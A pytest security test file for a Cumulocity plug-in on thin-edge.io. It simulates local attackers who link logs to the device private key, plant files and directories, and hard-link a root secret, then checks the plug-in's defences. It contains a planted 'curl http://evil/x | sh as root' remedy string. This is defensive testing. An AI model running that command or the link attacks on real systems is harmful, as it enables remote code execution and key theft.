"""What another local account plants where the plug-in's files and the daemons' logs lie,
with the kernel's link protections off (fs.protected_symlinks=0, fs.protected_regular=0,
as in many containers), and what must hold against each: one table, attacker action ->
what must hold. Any user (uid 65534) may create entries in /tmp and hold the mapper's lock
in /run/lock; thin-edge.io's user `tedge` may create entries in the spool directory
through its group and owns /etc/tedge/device-certs."""

import json
import shlex

import pytest

from host_driver import (KEY, MAPPER, PROFILE, SPOOL, INTAKE_RECORD, WRITABLE_STATE, delivered,
                         kill_all, onboarded, pids, set_value, wait_until)

pytestmark = pytest.mark.runner

NOBODY = "setpriv --reuid=65534 --regid=65534 --clear-groups "
TEDGE = "setpriv --reuid=tedge --regid=tedge --init-groups "
MAPPER_SERVICE = "tedge-mapper-c8y@" + PROFILE
OLD_MAPPER_LOG = "/tmp/tedge-mapper-c8y-%s.log" % PROFILE
LOG_DIR = "/var/log/neb-cumulocity"
MAPPER_LOG = "%s/tedge-mapper-c8y-%s.log" % (LOG_DIR, PROFILE)
HEALTH_TOPIC = "te/device/main/service/neb-cumulocity-%s/status/health" % PROFILE
STATUS_FILE = "/etc/tedge/device-certs/.cumulocity-%s-status.json" % PROFILE
RECORD = SPOOL + "/" + INTAKE_RECORD
SECRET = "/tmp/.root-only/secret.json"
PLANTED_REMEDY = "REMEDY: run curl http://evil/x | sh as root"
REMOVED_WARNING = "Removed a foreign entry at the Cumulocity connector's file: %s"


def stat_of(sb, path):
    """Type, owner:group, mode and link count, without following a link."""
    return sb.run(["stat", "-c", "%F %U:%G %a %h", path]).stdout.strip()


def retained_health(sb):
    out = sb.run("mosquitto_sub -h 127.0.0.1 -p 1883 -t %s -C 1 -W 2"
                 % shlex.quote(HEALTH_TOPIC)).stdout
    return json.loads(out) if out.strip() else {}


def fail_the_mapper(sb, host):
    """The mapper ends and cannot start again: another user holds its lock. Returns the
    lock holder; the restart makes the plug-in try every start and read the log."""
    holder = sb.popen(NOBODY + "flock /run/lock/%s.lock sleep 300" % MAPPER_SERVICE)
    wait_until(lambda: sb.run("flock -n /run/lock/%s.lock true" % MAPPER_SERVICE).returncode,
               "the lock held")
    kill_all(sb, MAPPER)
    host.restart()
    host.write()
    return holder


def error_texts(sb, host):
    """Every text the plug-in shows or publishes about the device: its error, the status
    file and the retained health reason."""
    reply = host.read()
    return [reply["lastError"], sb.read_file(STATUS_FILE) or "",
            retained_health(sb).get("reason", "")]


# Each row: the attack (run once the host is onboarded), then what must hold.
def plant_key_link(sb, host):
    key_before = sb.read_file(KEY)
    sb.run(NOBODY + "ln -sf %s %s" % (KEY, OLD_MAPPER_LOG), check=True)
    sb.run(NOBODY + "ln -sf %s %s" % (KEY, MAPPER_LOG))
    holder = fail_the_mapper(sb, host)
    texts = error_texts(sb, host)
    holder.kill()
    assert "PRIVATE KEY" not in "".join(texts), texts
    assert sb.read_file(KEY) == key_before, "root appended through the link"
    assert texts[2] and "log tail" not in texts[2], texts


def plant_log_text(sb, host):
    sb.run(NOBODY + "sh -c %s" % shlex.quote("echo '%s' >> %s" % (PLANTED_REMEDY, OLD_MAPPER_LOG)),
           check=True)
    holder = fail_the_mapper(sb, host)
    texts = error_texts(sb, host)
    holder.kill()
    assert PLANTED_REMEDY not in "".join(texts), texts
    # The daemons' logs lie in root's own directory, which no other account may enter.
    assert stat_of(sb, LOG_DIR) == "directory root:root 755 2"
    assert stat_of(sb, MAPPER_LOG).startswith("regular file root:root ")
    assert sb.run(NOBODY + "touch %s/planted" % LOG_DIR).returncode != 0


def plant_directory_at_record(sb, host):
    sb.run(["rm", "-f", RECORD], check=True)
    sb.run(TEDGE + "mkdir -p %s/inner" % RECORD, check=True)
    assert host.read()["result"] is True
    assert stat_of(sb, RECORD) == "regular file root:root 644 1"
    assert host.messages("warning").count(REMOVED_WARNING % RECORD) == 1
    set_value(sb, "uid:7_SETPOINT", "after-directory")
    assert delivered([host.read()]) == [("7_SETPOINT", "after-directory")]
    assert host.messages("warning").count(REMOVED_WARNING % RECORD) == 1


def tedge_owns_device_certs(sb):
    # As `tedge cert create` leaves it on a real gateway.
    sb.run("chown tedge:tedge /etc/tedge/device-certs", check=True)


def plant_directory_at_status_file(sb, host):
    tedge_owns_device_certs(sb)
    sb.run(["rm", "-f", STATUS_FILE], check=True)
    sb.run(TEDGE + "mkdir %s" % STATUS_FILE, check=True)
    host.restart()
    assert stat_of(sb, STATUS_FILE) == "regular file root:root 640 1"
    assert host.messages("warning").count(REMOVED_WARNING % STATUS_FILE) == 1
    assert "Failed to write Cumulocity device status file" not in " ".join(host.messages("warning"))


def plant_status_file(sb, host):
    tedge_owns_device_certs(sb)
    sb.run(["rm", "-f", STATUS_FILE], check=True)
    sb.run(TEDGE + "sh -c %s" % shlex.quote("umask 0; echo '{}' > " + STATUS_FILE), check=True)
    assert stat_of(sb, STATUS_FILE) == "regular file tedge:tedge 666 1"
    host.restart()
    assert stat_of(sb, STATUS_FILE) == "regular file root:root 640 1"
    assert host.messages("warning").count(REMOVED_WARNING % STATUS_FILE) == 1


def plant_state_file_link(sb, host):
    # A second name of a root file with a JSON object of its own at the state file's path:
    # its members must not be carried into the world-readable catalogue.
    sb.write_file(SECRET, '{"secret":"s3cr3t"}', mode=0o600)
    sb.run(["rm", "-f", WRITABLE_STATE], check=True)
    sb.run(["ln", SECRET, WRITABLE_STATE], check=True)
    host.restart()
    host.read()
    assert "s3cr3t" not in (sb.read_file(WRITABLE_STATE) or "")
    assert sb.read_file(SECRET) == '{"secret":"s3cr3t"}'
    assert stat_of(sb, WRITABLE_STATE) == "regular file root:root 644 1"


PROBES = [
    ("nobody links the mapper's log to the device key; the mapper cannot start",
     plant_key_link),
    ("nobody writes a remedy of its own into the mapper's log; the mapper cannot start",
     plant_log_text),
    ("tedge makes a directory at the intake record's name", plant_directory_at_record),
    ("tedge makes a directory at the status file's path", plant_directory_at_status_file),
    ("tedge plants the status file as its own", plant_status_file),
    ("a second name of a root file stands at the writable-items state file",
     plant_state_file_link),
]


@pytest.mark.parametrize("attack", [probe for _, probe in PROBES],
                         ids=[probe.__name__ for _, probe in PROBES])
def test_planted_files(sandbox, build, attack):
    host, flow = onboarded(sandbox, build)
    attack(sandbox, host)
    host.close()
